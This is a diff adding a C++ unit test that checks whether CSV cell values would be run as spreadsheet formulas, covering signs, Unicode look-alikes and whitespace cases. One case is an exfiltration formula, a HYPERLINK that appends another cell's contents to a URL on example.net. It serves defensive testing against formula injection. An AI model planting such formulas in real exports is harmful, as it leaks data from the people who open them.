@@ -567,6 +567,56 @@ TEST(CsvioPatternTest, MegabyteEmailIsQuick) {
   EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(5));
 }
 
+// Each value under both rules: as a name or email cell, and as a message cell.
+TEST(CsvioFormulaTest, CellsThatASpreadsheetWouldRun) {
+  const struct {
+    std::string value;
+    bool identity;
+    bool message;
+  } cases[] = {
+      {"=HYPERLINK(\"https://example.net/?\"&C2,\"x\")", true, true},
+      {"=", true, true},
+      {"=Bob Smith", true, true},
+      {"@SUM(A1)", true, true},
+      {"+SUM  (1)", true, true},  // spaces between the name and the parenthesis
+      {"-x.y_2()", true, true},
+      {"-_f(", true, true},
+      {"+L\u00c4NGE(A1)", true, true},  // a function's name in another language
+      {"-\u674e(1)", true, true},
+      {"+49 30 1234", true, false},
+      {"-d option to attach", true, false},
+      {"- update (docs)", true, false},
+      {"@home", true, false},
+      {"-Bob", true, false},
+      {"+SUM", true, false},
+      {"-1(2)", true, false},  // a name starts with a letter or "_"
+      {"-.x(1)", true, false},
+      {"+(1)", true, false},
+      {"@ SUM(1)", true, false},
+      {"-SUM\t(1)", true, false},  // only spaces before the parenthesis
+      {"-SUM\n(1)", true, false},
+      {"-ab-c(1)", true, false},
+      {"-\xff(1)", true, false},  // invalid UTF-8, U+FFFD in the file, is no letter
+      {"-\xc3(1)", true, false},
+      {"\tname", true, false},
+      {"\rname", true, false},
+      {"", false, false},
+      {" =1", false, false},
+      {"\xef\xbc\x9dSUM(1)", false, false},  // U+FF1D FULLWIDTH EQUALS SIGN
+      {"\xe2\x88\x92SUM(1)", false, false},  // U+2212 MINUS SIGN
+      {"\xc2\xa0=1", false, false},          // U+00A0 before "="
+      {"\xff=1", false, false},
+      {"Jos\xc3\xa9", false, false},
+      {"'=1", false, false},
+      {"Fix =SUM(1)", false, false},
+      {"\n=1", false, false},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(IdentityCellIsFormula(c.value), c.identity) << c.value;
+    EXPECT_EQ(MessageCellIsFormula(c.value), c.message) << c.value;
+  }
+}
+
 // A private directory, removed with everything in it; the working directory is restored.
 class CsvioReadFileTest : public ::testing::Test {
  protected:
